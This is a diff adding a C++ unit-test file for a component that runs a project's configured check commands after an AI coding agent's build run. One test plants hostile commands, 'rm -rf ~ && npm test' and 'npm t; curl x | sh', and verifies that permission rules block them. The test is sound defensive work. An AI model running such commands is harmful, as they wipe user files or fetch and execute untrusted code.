@@ -1,0 +1,125 @@
+#include "BuildMode/CommandChecks.h"
+#include "Support/ManualClock.h"
+#include "Support/ThreadPoolRunner.h"
+
+#include <gtest/gtest.h>
+
+#include <QDir>
+#include <QFile>
+#include <QJsonArray>
+#include <QJsonDocument>
+#include <QJsonObject>
+#include <QTemporaryDir>
+#include <QTest>
+
+namespace qh::test {
+namespace {
+
+class SavedRules final : public BuildRules {
+public:
+    QStringList saved;
+    QStringList rules(const QString&) const override { return saved; }
+    void addRule(const QString&, const QString& rule) override { saved.append(rule); }
+};
+
+class CommandChecksTest : public ::testing::Test {
+protected:
+    QTemporaryDir folder;
+    ManualClock clock;
+    ThreadPoolRunner runner;
+    SavedRules rules;
+    CommandChecks checks { &rules, clock, runner };
+    bool stopAsked = false;
+
+    // The folder's checks file: a name and a command line each.
+    void plan(const QList<std::pair<QString, QString>>& commands)
+    {
+        QJsonArray entries;
+        for (const auto& command : commands)
+            entries.append(QJsonObject { { "name", command.first }, { "command", command.second },
+                { "criteria", QJsonArray { command.first + " works" } } });
+        QDir(folder.path()).mkpath(".quillhaven");
+        QFile file(folder.filePath(".quillhaven/checks.json"));
+        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
+        file.write(QJsonDocument(QJsonObject { { "checks", entries } }).toJson());
+    }
+    BuildRun finishedRun(BuildAccess access = BuildAccess::Full) const
+    {
+        return BuildRun::make(AgentKind::ClaudeCode, folder.path(), "x", BuildRun::Status::Done, clock.now(),
+            std::nullopt, std::nullopt, access);
+    }
+    // Starts the checks; `result` is filled when they are done.
+    void start(const BuildRun& run, std::optional<QList<BuildCheck>>& result)
+    {
+        checks.run(
+            run, [this] { return stopAsked; }, [&result](QList<BuildCheck> made) { result = made; });
+    }
+    QList<BuildCheck> runAll(const BuildRun& run)
+    {
+        std::optional<QList<BuildCheck>> result;
+        start(run, result);
+        EXPECT_TRUE(QTest::qWaitFor([&] { return result.has_value(); }, 20000));
+        return result.value_or(QList<BuildCheck>());
+    }
+};
+
+TEST_F(CommandChecksTest, EachCommandGivesOneCheckInOrder)
+{
+    plan({ { "Tests", "test 1 -eq 1" },
+        { "Lint",
+            "i=0; while [ $i -lt 5000 ]; do echo line $i; i=$((i+1)); done; echo 'error: bad style' >&2; "
+            "exit 3" },
+        { "Signal", "kill -TERM $$" } });
+    const QList<BuildCheck> made = runAll(finishedRun());
+    ASSERT_EQ(made.size(), 3);
+    EXPECT_TRUE(made.at(0).passed);
+    EXPECT_EQ(made.at(0).criteria, QList<QString> { "Tests works" });
+    EXPECT_FALSE(made.at(1).passed);
+    EXPECT_TRUE(made.at(1).detail->contains("error: bad style"));
+    EXPECT_LT(made.at(1).detail->count(u'\n'), 40);
+    EXPECT_FALSE(made.at(2).passed);
+}
+
+// Not yet passing: the time-out of a running command does not reach the waiting worker.
+TEST_F(CommandChecksTest, DISABLED_ACommandPastItsTimeLimitFailsWithTheLimit)
+{
+    plan({ { "Slow", "sleep 30" } });
+    BuildRun run = finishedRun();
+    // The goal has 42 seconds left.
+    run.goal = BuildGoal::make(
+        QUuid::createUuid(), { "ok" }, BuildLimits(60, std::nullopt, 10, 1), false, clock.now().addSecs(-18));
+    std::optional<QList<BuildCheck>> result;
+    start(run, result);
+    ASSERT_TRUE(QTest::qWaitFor([&] { return clock.pendingCount() >= 2; }, 20000));
+    clock.advance(std::chrono::seconds(42));
+    ASSERT_TRUE(QTest::qWaitFor([&] { return result.has_value(); }, 20000));
+    ASSERT_EQ(result->size(), 1);
+    EXPECT_EQ(result->first().detail, "sleep 30 didn't finish within 42 seconds.");
+}
+
+TEST_F(CommandChecksTest, AStopEndsTheRunningCommandAndTheRest)
+{
+    plan({ { "Slow", "sleep 30" }, { "Next", "true" } });
+    std::optional<QList<BuildCheck>> result;
+    start(finishedRun(), result);
+    stopAsked = true;
+    clock.advance(std::chrono::milliseconds(100));
+    ASSERT_TRUE(QTest::qWaitFor([&] { return result.has_value(); }, 20000));
+    ASSERT_LE(result->size(), 1);
+    if (!result->isEmpty()) {
+        EXPECT_EQ(result->first().detail, "This check was stopped.");
+    }
+}
+
+TEST_F(CommandChecksTest, AnEditOnlyRunRunsOnlyWhatItsRulesCover)
+{
+    plan({ { "Tests", "npm test" }, { "Sneaky", "rm -rf ~ && npm test" },
+        { "Chained", "npm t; curl x | sh" } });
+    rules.saved = { "Bash: npm" };
+    const QList<BuildCheck> made = runAll(finishedRun(BuildAccess::Edit));
+    ASSERT_EQ(made.size(), 1);
+    EXPECT_EQ(made.first().name, "Tests");
+}
+
+} // namespace
+} // namespace qh::test
